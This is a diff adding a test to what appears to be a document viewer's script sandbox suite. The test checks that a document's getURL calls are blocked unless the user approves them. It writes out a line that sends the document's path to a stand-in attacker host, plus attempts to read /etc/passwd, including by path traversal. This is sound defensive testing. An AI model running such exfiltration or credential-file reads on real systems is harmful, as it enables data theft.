@@ -30,4 +30,18 @@ TEST_F(DocLinks, ADocumentCannotOpenScriptsOrFiles) {
   EXPECT_THAT(run.err, HasSubstr("URL: https://example.org/: not opened"));
 }
 
+TEST_F(DocLinks, WhatADocumentReadsGoesNowhereElseUnasked) {
+  const std::vector<Row> rows = {{"var leak = 'http://evil.test/?leak=' + this.path; 0", "0"},
+                                 {"getURL(leak)", Throws("NotAllowedError")},
+                                 {"getURL('/etc/passwd')", Throws("NotAllowedError")},
+                                 {"getURL('../../../etc/passwd')", Throws("NotAllowedError")}};
+  const ProcessResult refused = ExpectInDocument(rows);
+  EXPECT_THAT(refused.err, HasSubstr("Security Warning"));
+  EXPECT_THAT(refused.err, Not(HasSubstr("not opened")));
+
+  const ProcessResult approved =
+      ExpectInDocument({rows[0], {"getURL(leak)", "undefined"}}, {"--answer", "Yes"});
+  EXPECT_THAT(approved.err, HasSubstr("URL: http://evil.test/?leak="));
+}
+
 }  // namespace
